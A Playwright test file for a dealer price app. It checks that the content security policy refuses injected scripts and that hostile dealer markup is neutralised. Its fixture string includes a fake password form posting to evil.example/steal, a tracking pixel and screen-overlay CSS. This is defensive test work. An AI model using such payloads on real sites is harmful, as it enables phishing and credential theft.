/**
 * The app under its content security policy, and dealer markup that tries to restyle the screen,
 * fake a form or track the customer: the policy refuses an injected script while the app works,
 * and the markup filter leaves only readable text on every screen that shows dealer markup.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { activePage, screenshot, waitFor } from './support/harness';
import { useHarness } from './support/use-harness';
import { openMenuEntry, waitForScreen } from './support/accounts';
import { GOLD_COMID, priceCell, tickUntil } from './support/market-data';
import { pricesFollowQuotes, statusText } from './support/live-probe';

const h = useHarness();

interface Violation {
  directive: string;
  blocked: string;
  sample: string;
}

/** Records every policy violation of the page from its first load (run before the page loads). */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: unknown[] = [];
    (window as unknown as { __violations: unknown[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI, sample: e.sample }),
    );
  });
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);

const HOSTILE =
  '<style>table.prices{opacity:0.05} .markup{display:none}</style>' +
  '<form action="https://evil.example/steal"><input name="password" placeholder="Re-enter password"></form>' +
  '<img src="https://evil.example/pixel.gif">' +
  '<span class="prices" id="kld-menu" style="position:fixed;inset:0;background:red">Book on 98765 43210</span>';

/** What no dealer markup may leave in the app's DOM. */
async function noHostileElements(page: Page): Promise<void> {
  const found = await page.evaluate(() => ({
    style: document.querySelectorAll('body style:not([id]):not([data-styles])').length,
    form: document.querySelectorAll('form[action]').length,
    password: document.querySelectorAll('input[name="password"][placeholder="Re-enter password"]').length,
    foreignImg: Array.from(document.querySelectorAll('img'))
      .filter((i) => i.src.includes('evil.example'))
      .map((i) => i.parentElement?.outerHTML.slice(0, 300)),
    fixed: document.querySelectorAll('[style*="position:fixed"], [style*="position: fixed"]').length,
    fakeId: document.querySelectorAll('span#kld-menu').length,
  }));
  expect(found).toEqual({ style: 0, form: 0, password: 0, foreignImg: [], fixed: 0, fakeId: 0 });
}

describe('content security policy', () => {
  it('is in the built app and the server’s header, refuses an injected inline script, and the app still works', async () => {
    const res = await fetch(`${h().url}/`);
    const header = res.headers.get('content-security-policy') ?? '';
    const html = await res.text();
    expect(html).toMatch(/<meta http-equiv="Content-Security-Policy" content="[^"]*script-src 'self';/);
    expect(header).toMatch(/script-src 'self';/);
    expect(header).toMatch(/frame-ancestors 'none'/);
    expect(`${header};${html}`).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/);

    const app = await h().openApp({ beforeLoad: ({ page }) => recordViolations(page) });
    const { page } = app;
    await tickUntil(h(), () => priceCell(page, GOLD_COMID, 'sell').isVisible(), 'no price table');
    await pricesFollowQuotes(h(), page);
    await waitFor(async () => (await statusText(page)) === 'Live', { message: 'the stream never went live' });
    // The app itself asks for nothing the policy refuses.
    expect(await violations(page)).toEqual([]);

    await page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.__injected = true';
      document.body.append(s);
      const img = document.createElement('img');
      img.setAttribute('onerror', 'window.__injected = true');
      img.src = 'data:,not-an-image';
      document.body.append(img);
    });
    const refused = await waitFor(async () => {
      const v = await violations(page);
      return v.length >= 2 ? v : undefined;
    });
    expect([...new Set(refused.map((v) => v.directive))].sort()).toEqual([
      'script-src-attr',
      'script-src-elem',
    ]);
    expect(await page.evaluate(() => (window as { __injected?: boolean }).__injected)).toBeUndefined();
    // and the app carries on
    await pricesFollowQuotes(h(), page);
    expect(app.pageErrors).toEqual([]);
  });

  it('does not connect to a quote server off the dealer’s hosts named by a settings answer', async () => {
    // A returning customer: the stored streaming settings stay when the answer names a foreign server.
    const stored = JSON.stringify({
      url: h().url,
      adapter: 'ZRSTOCKLIST_REMOTE',
      provider: 'ZRQUOTE_ADAPTER',
      username: 'ratewatchguestusr',
    });
    await h().control.settings({ url: 'https://quotes.evil.example' });
    const app = await h().openApp({
      store: { ZRKLDLSData: stored },
      beforeLoad: ({ page }) => recordViolations(page),
    });
    await app.waitForRequest('index.php/C_mobile/viewsettingsdata');
    await tickUntil(h(), () => priceCell(app.page, GOLD_COMID, 'sell').isVisible(), 'no price table');
    await pricesFollowQuotes(h(), app.page);
    expect(app.requests.some((r) => r.path.includes('evil.example'))).toBe(false);
    expect(await app.page.evaluate(() => localStorage.getItem('ZRKLDLSData'))).toBe(stored);
    expect(await violations(app.page)).toEqual([]);
  });
});

describe('hostile dealer markup', () => {
  it('leaves the booking numbers, the closed message and the marquee readable and harmless', async () => {
    await h().control.call('PUT', 'marquee', { text: HOSTILE, booknos: HOSTILE });
    const { page } = await h().openApp();
    const home = activePage(page);
    await tickUntil(h(), () => priceCell(page, GOLD_COMID, 'sell').isVisible(), 'no price table');
    await home.locator('.booknos', { hasText: 'Book on 98765 43210' }).waitFor();
    const table = home.locator('table').first();
    expect(await table.evaluate((t) => getComputedStyle(t).opacity)).toBe('1');
    // The marquee shows the dealer's text as text.
    await home.locator('kld-marquee', { hasText: 'Book on 98765 43210' }).waitFor();
    await noHostileElements(page);
    await screenshot(page, 'hostile-markup-home');

    await h().control.call('PATCH', 'rpanel', { market_status: '1', message: `Closed today. ${HOSTILE}` });
    await home.locator('.closed', { hasText: 'Closed today.' }).waitFor();
    expect(await home.locator('.closed').innerText()).toContain('Book on 98765 43210');
    await noHostileElements(page);
    expect(await table.evaluate((t) => getComputedStyle(t).opacity)).toBe('1');
    await screenshot(page, 'hostile-markup-closed');
  });

  it('leaves the contact details readable and harmless', async () => {
    await h().control.call('PUT', 'info', {
      contactus: [{ title: 'Desk', content: [{ icon: 'call', displaytext: HOSTILE }] }],
    });
    const { page } = await h().openApp();
    await openMenuEntry(page, 'Contact Us');
    await waitForScreen(page, 'page-contact');
    const card = activePage(page).locator('#contact-card');
    await card.locator('.markup', { hasText: 'Book on 98765 43210' }).waitFor();
    expect(await card.locator('.markup').first().isVisible()).toBe(true);
    await noHostileElements(page);
    await screenshot(page, 'hostile-markup-contact');
  });
});
